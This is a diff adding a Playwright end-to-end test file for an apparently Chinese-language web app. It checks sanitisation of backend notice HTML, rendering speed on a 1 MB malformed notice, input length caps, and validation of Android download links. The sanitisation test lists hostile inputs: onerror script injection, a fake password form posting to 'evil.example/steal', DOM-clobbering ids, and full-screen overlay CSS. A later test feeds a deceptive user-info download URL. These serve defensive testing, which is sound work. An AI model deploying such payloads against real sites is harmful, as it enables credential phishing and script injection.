@@ -1,0 +1,185 @@
+import type { Page } from '@playwright/test'
+import { expect, test } from '../fixtures'
+import { hideNews, openHome } from '../home/session'
+
+const narrow = (page: Page) => (page.viewportSize()?.width ?? 0) < 768
+
+/** Serves one notice as the whole news list, opens the home page and the notice's details. */
+async function openNotice(page: Page, sContent0: string, beforeOpen?: () => Promise<unknown>) {
+  const notice = { nId: '9', nJump: '1', sKindTitle0: '公告', sTitle0: '活動公告', sContent0 }
+  // Through the page: the control API takes no megabyte bodies.
+  await page.route(/\/news\/news\.php/, (route) =>
+    route.fulfill({
+      contentType: 'application/json',
+      headers: { 'Access-Control-Allow-Origin': '*' },
+      body: JSON.stringify({ type: '0', msg: '', dataList: [notice] }),
+    }),
+  )
+  await page.goto('./#/main')
+  await beforeOpen?.()
+  await page
+    .locator('[data-alert="isNewsAlert"]')
+    .getByRole('button', { name: /活動公告/ })
+    .click()
+  return page.locator('[data-alert="isNewsContentAlert"] [data-test="news-content"]')
+}
+
+const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw=='
+
+test.describe('backend markup', () => {
+  test('can neither restyle, cover, post from nor clobber the app', async ({ page }) => {
+    const vectors = [
+      '<p>請詳閱<span style="color: #e0b252; font-weight: bold">活動規則</span></p>',
+      '<style>body { display: none } * { color: red !important }</style>',
+      '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #000">蓋住</div>',
+      '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">蓋住</div>',
+      '<p style="position: sticky; top: 0; z-index: 99999">黏住</p>',
+      '<p style="--p: fixed; position: var(--p)">變數</p>',
+      '<p style="POSITION: FIXED; Z-INDEX: 1000">大寫</p>',
+      '<div class="fixed inset-0 z-50 bg-ink">類別</div>',
+      '<dialog open>對話框</dialog>',
+      '<form action="https://evil.example/steal"><input name="sPasswd" placeholder="密碼"><button>送出</button></form>',
+      '<select><option>選項</option></select><textarea>文字</textarea>',
+      `<img id="cordova" src="${PIXEL}" alt=""><a name="webkit" href="#/main">連結</a>`,
+      `<img src="x" onerror="window.__pwned = 1"><svg><style><img src=x onerror="window.__pwned = 2"></style></svg>`,
+    ]
+    const content = await openNotice(page, vectors.join(''))
+    await expect(content).toContainText('活動規則')
+    await expect(content.locator('style, form, input, button, select, option, textarea, dialog')).toHaveCount(
+      0,
+    )
+
+    const found = await content.evaluate((box) => {
+      const inside = [...box.querySelectorAll('*')].filter((el) => el !== box.firstElementChild)
+      return {
+        classes: inside.filter((el) => el.hasAttribute('class')).length,
+        outOfFlow: inside
+          .map((el) => getComputedStyle(el))
+          .filter(
+            (s) => !['static', 'relative'].includes(s.position) || (s.zIndex !== 'auto' && +s.zIndex > 10),
+          )
+          .map((s) => `${s.position} ${s.zIndex}`),
+        ids: inside.map((el) => el.id || el.getAttribute('name')).filter(Boolean),
+        cordova: typeof (window as { cordova?: unknown }).cordova,
+        webkit: document.getElementsByName('webkit').length,
+        bodyShown: getComputedStyle(document.body).display !== 'none',
+        spanColour: getComputedStyle(box.querySelector('span')!).color,
+        pwned: (window as { __pwned?: unknown }).__pwned,
+      }
+    })
+    expect(found).toEqual({
+      classes: 0,
+      outOfFlow: [],
+      ids: ['user-content-cordova', 'user-content-webkit'],
+      cordova: 'undefined',
+      webkit: 0,
+      bodyShown: true,
+      spanColour: 'rgb(224, 178, 82)',
+      pwned: undefined,
+    })
+    // The notice stays inside its board.
+    const board = (await page.locator('[data-alert="isNewsContentAlert"] [role="dialog"]').boundingBox())!
+    expect(board.width).toBeLessThanOrEqual(page.viewportSize()!.width)
+    await expect(
+      page.locator('[data-alert="isNewsContentAlert"]').getByRole('button', { name: '關閉頁面' }),
+    ).toBeVisible()
+  })
+
+  test('a 1 MB notice with a stray "<" is drawn in one short task', async ({ page }) => {
+    // The tag the "<" opens runs to the end: every following space used to cost a rescan of the rest.
+    const text = `<p>規則：儲值滿 1000 <a${' '.repeat(1_000_000)}</p><p>以上為活動規則。</p>`
+    await page.addInitScript(() => {
+      const tasks: { start: number; ms: number }[] = []
+      ;(window as unknown as { __tasks: typeof tasks }).__tasks = tasks
+      new PerformanceObserver((list) =>
+        list.getEntries().forEach((e) => tasks.push({ start: e.startTime, ms: e.duration })),
+      ).observe({ type: 'longtask' })
+    })
+    let from = 0
+    const content = await openNotice(page, text, async () => {
+      await page.waitForLoadState('networkidle')
+      from = await page.evaluate(() => performance.now())
+    })
+    await expect(content).toContainText('以上為活動規則。')
+    await expect(content).toContainText('規則：儲值滿 1000')
+    const longest = await page.evaluate(
+      (from) =>
+        Math.max(
+          0,
+          ...(window as unknown as { __tasks: { start: number; ms: number }[] }).__tasks
+            .filter((task) => task.start >= from)
+            .map((task) => task.ms),
+        ),
+      from,
+    )
+    console.log(`longest task while opening the 1 MB notice: ${Math.round(longest)} ms`)
+    // Well under 200 ms on an idle machine; the bound leaves room for a loaded one and still fails a pass
+    // that rescans the rest of the text (seconds for 80 KB).
+    expect(longest).toBeLessThan(600)
+  })
+})
+
+test.describe('free-text fields', () => {
+  test('the chat box and the LINE ID take at most their length', async ({ page }) => {
+    const long = 'x'.repeat(10_000)
+    await page.goto('./#/login')
+    await page.getByRole('tab', { name: '註冊' }).click()
+    const line = page.getByRole('tabpanel').getByLabel('LINEID')
+    await line.fill(long)
+    expect((await line.inputValue()).length).toBe(50)
+
+    await page.goto('./#/PromotionReg')
+    await page.waitForLoadState('networkidle')
+    await page.getByRole('main').getByRole('button', { name: '在線客服' }).click()
+    const box = page.locator('[data-test="service-panel"][data-mode="chat"]').last().getByRole('textbox')
+    await box.fill(long)
+    expect((await box.inputValue()).length).toBe(1000)
+  })
+})
+
+const ANDROID =
+  'Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 Chrome/126.0 Mobile Safari/537.36'
+
+test.describe('the narrow "APP" cell on Android', () => {
+  for (const [name, address, opens] of [
+    ['an empty download address', '', false],
+    ['an address with user-info', 'https://velquor.example@evil.example/app.apk', false],
+    ['a safe address', 'https://downloads.example/app.apk', true],
+  ] as const) {
+    test(`with ${name} ${opens ? 'opens it' : 'opens nothing'}`, async ({ browser, page }, info) => {
+      test.skip(!narrow(page), 'the shortcut cells are part of the narrow presentation')
+      const context = await browser.newContext({
+        userAgent: ANDROID,
+        viewport: page.viewportSize() ?? undefined,
+        isMobile: true,
+        hasTouch: true,
+        baseURL: info.project.use.baseURL,
+      })
+      const tab = await context.newPage()
+      await tab.route(/\/index\/setArray\.php/, async (route) => {
+        const reply = await route.fetch()
+        const body = (await reply.text()).replace(
+          /"sAppDownload":"[^"]*"/,
+          `"sAppDownload":${JSON.stringify(address)}`,
+        )
+        await route.fulfill({ response: reply, body })
+      })
+      await context.route('https://downloads.example/**', (route) => route.fulfill({ body: 'apk' }))
+      await tab.goto('./#/Service')
+      await hideNews(tab)
+      await openHome(tab)
+      const popups: Page[] = []
+      context.on('page', (popup) => popups.push(popup))
+      await tab.locator('[data-shortcuts]').getByRole('button', { name: 'APP' }).click()
+      if (opens) {
+        await expect.poll(() => popups.length).toBe(1)
+        await expect.poll(() => popups[0].url()).toBe(address)
+      } else {
+        await tab.waitForTimeout(800)
+        expect(popups).toHaveLength(0)
+      }
+      expect(new URL(tab.url()).hash).toBe('#/main')
+      await context.close()
+    })
+  }
+})
